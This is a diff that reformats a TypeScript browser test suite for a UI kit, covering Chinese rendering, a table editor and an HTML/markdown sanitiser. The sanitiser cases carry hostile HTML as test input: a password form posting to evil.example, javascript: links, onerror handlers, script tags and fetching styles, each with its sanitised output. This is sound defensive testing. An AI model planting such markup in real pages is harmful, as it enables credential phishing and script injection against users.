@@ -29,7 +29,9 @@ async function send(folder: string, url: string, response: ServerResponse): Prom
 /** Serves the built folder; paths stay inside it. */
 function serve(folder: string): Promise<{ server: Server; origin: string }> {
   const server = createServer((request, response) => void send(folder, request.url ?? '/', response));
-  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ server, origin: `http://127.0.0.1:${(server.address() as { port: number }).port}` })));
+  return new Promise((resolve) =>
+    server.listen(0, '127.0.0.1', () => resolve({ server, origin: `http://127.0.0.1:${(server.address() as { port: number }).port}` })),
+  );
 }
 
 describe('UI kit in the browser', () => {
@@ -43,7 +45,15 @@ describe('UI kit in the browser', () => {
 
   beforeAll(async () => {
     outDir = mkdtempSync(join(tmpdir(), 'corvane-kit-'));
-    await build({ root: join(import.meta.dirname, 'kit'), base: './', configFile: false, logLevel: 'silent', plugins: [react()], resolve: { tsconfigPaths: true }, build: { outDir, emptyOutDir: true, chunkSizeWarningLimit: 8192 } });
+    await build({
+      root: join(import.meta.dirname, 'kit'),
+      base: './',
+      configFile: false,
+      logLevel: 'silent',
+      plugins: [react()],
+      resolve: { tsconfigPaths: true },
+      build: { outDir, emptyOutDir: true, chunkSizeWarningLimit: 8192 },
+    });
     const served = await serve(outDir);
     server = served.server;
     const args = ['--disable-gpu', ...(process.getuid?.() === 0 ? ['--no-sandbox'] : [])];
@@ -64,7 +74,15 @@ describe('UI kit in the browser', () => {
 
   it('renders every piece with Chinese text and a Chinese calendar', async () => {
     await expect(page.locator('.vr-button', { hasText: '取 消' }).count()).resolves.toBe(1);
-    await expect(page.locator('.vr-tree .vr-treeNodeText').allTextContents()).resolves.toEqual(['全局变量', '客户名称', '只读变量', '订单表', '当前行', '局部变量', '计数']);
+    await expect(page.locator('.vr-tree .vr-treeNodeText').allTextContents()).resolves.toEqual([
+      '全局变量',
+      '客户名称',
+      '只读变量',
+      '订单表',
+      '当前行',
+      '局部变量',
+      '计数',
+    ]);
     await page.locator('.vr-search-input input').fill('变量');
     await expect.poll(() => page.locator('.vr-tree span[style*="red"]').allTextContents()).toEqual(['变量', '变量', '变量']);
     await expect(page.locator('.vr-icon svg').count()).resolves.toBeGreaterThan(10);
@@ -104,25 +122,72 @@ describe('UI kit in the browser', () => {
     const table = page.getByTestId('rich-table');
     await table.locator('.ql-editor').click();
     await table.locator('.ql-table').click();
-    await expect.poll(() => table.locator('.ql-editor table tr').evaluateAll((rows) => rows.map((row) => row.querySelectorAll('td').length))).toEqual([3, 3, 3]);
-    await expect(table.getByTestId('rich-table-markup').textContent()).resolves.toMatch(/<table[^>]*><tbody>(<tr>(<td data-row="[^"]+">[^<]*<\/td>){3}<\/tr>){3}<\/tbody><\/table>/);
+    await expect
+      .poll(() => table.locator('.ql-editor table tr').evaluateAll((rows) => rows.map((row) => row.querySelectorAll('td').length)))
+      .toEqual([3, 3, 3]);
+    await expect(table.getByTestId('rich-table-markup').textContent()).resolves.toMatch(
+      /<table[^>]*><tbody>(<tr>(<td data-row="[^"]+">[^<]*<\/td>){3}<\/tr>){3}<\/tbody><\/table>/,
+    );
     expect(problems).toEqual([]);
   });
 
   it.each<[string, string, 'html' | 'markdown', string]>([
-    ['a form asking for a password', '<form action="https://evil.example/x"><input type="password" name="p"><button>登录</button></form>说明', 'html', '登录说明'],
-    ['inputs, selects and text areas outside a form', '<input value="a"><select><option>1</option></select><textarea>t</textarea><b>b</b>', 'html', '1t<b>b</b>'],
-    ['a remote picture, as a link to it', '<p><img src="https://cdn.example/a.png" alt="图">x</p>', 'html', '<p><a href="https://cdn.example/a.png">[图片]</a>x</p>'],
+    [
+      'a form asking for a password',
+      '<form action="https://evil.example/x"><input type="password" name="p"><button>登录</button></form>说明',
+      'html',
+      '登录说明',
+    ],
+    [
+      'inputs, selects and text areas outside a form',
+      '<input value="a"><select><option>1</option></select><textarea>t</textarea><b>b</b>',
+      'html',
+      '1t<b>b</b>',
+    ],
+    [
+      'a remote picture, as a link to it',
+      '<p><img src="https://cdn.example/a.png" alt="图">x</p>',
+      'html',
+      '<p><a href="https://cdn.example/a.png">[图片]</a>x</p>',
+    ],
     ['a picture by a protocol-relative address', '<img src="//cdn.example/a.png">', 'html', '<a>[图片]</a>'],
-    ['a remote video with its poster', '<video src="https://v.example/a.mp4" poster="https://v.example/p.png"></video>', 'html', '<a href="https://v.example/a.mp4">[视频]</a>'],
+    [
+      'a remote video with its poster',
+      '<video src="https://v.example/a.mp4" poster="https://v.example/p.png"></video>',
+      'html',
+      '<a href="https://v.example/a.mp4">[视频]</a>',
+    ],
     ['a picture in the markup itself', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'html', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
     ['a remote picture in markdown', '![图](https://cdn.example/a.png)', 'markdown', '<p><a href="https://cdn.example/a.png">[图片]</a></p>\n'],
-    ['styles that fetch', '<p style="background:url(https://t.example/x)">a</p><style>@import url(https://t.example/s.css)</style><span style="color: red">b</span>', 'html', '<p>a</p><span style="color: red">b</span>'],
-    ['frames, objects and svg pictures', '<iframe src="https://x.example"></iframe><object data="https://x.example"></object><svg><image href="https://x.example/a.png"></image></svg>c', 'html', 'c'],
-    ['scripts and handlers', '<a href="javascript:alert(1)" onclick="x()">查看</a><script>alert(1)</script><img src="x" onerror="alert(1)">', 'html', '<a>查看</a><img src="x">'],
-    ['links, lists and tables as they are', '<a href="https://help.example/a">帮助</a><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>', 'html', '<a href="https://help.example/a">帮助</a><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>'],
+    [
+      'styles that fetch',
+      '<p style="background:url(https://t.example/x)">a</p><style>@import url(https://t.example/s.css)</style><span style="color: red">b</span>',
+      'html',
+      '<p>a</p><span style="color: red">b</span>',
+    ],
+    [
+      'frames, objects and svg pictures',
+      '<iframe src="https://x.example"></iframe><object data="https://x.example"></object><svg><image href="https://x.example/a.png"></image></svg>c',
+      'html',
+      'c',
+    ],
+    [
+      'scripts and handlers',
+      '<a href="javascript:alert(1)" onclick="x()">查看</a><script>alert(1)</script><img src="x" onerror="alert(1)">',
+      'html',
+      '<a>查看</a><img src="x">',
+    ],
+    [
+      'links, lists and tables as they are',
+      '<a href="https://help.example/a">帮助</a><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>',
+      'html',
+      '<a href="https://help.example/a">帮助</a><ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>',
+    ],
   ])('sanitises outside markup: %s', async (_case, source, kind, safe) => {
-    const shown = await page.evaluate(([markup, type]) => (window as unknown as { __toSafeHtml(source: string, kind: string): string }).__toSafeHtml(markup, type), [source, kind] as const);
+    const shown = await page.evaluate(
+      ([markup, type]) => (window as unknown as { __toSafeHtml(source: string, kind: string): string }).__toSafeHtml(markup, type),
+      [source, kind] as const,
+    );
     expect(shown).toBe(safe);
   });
 
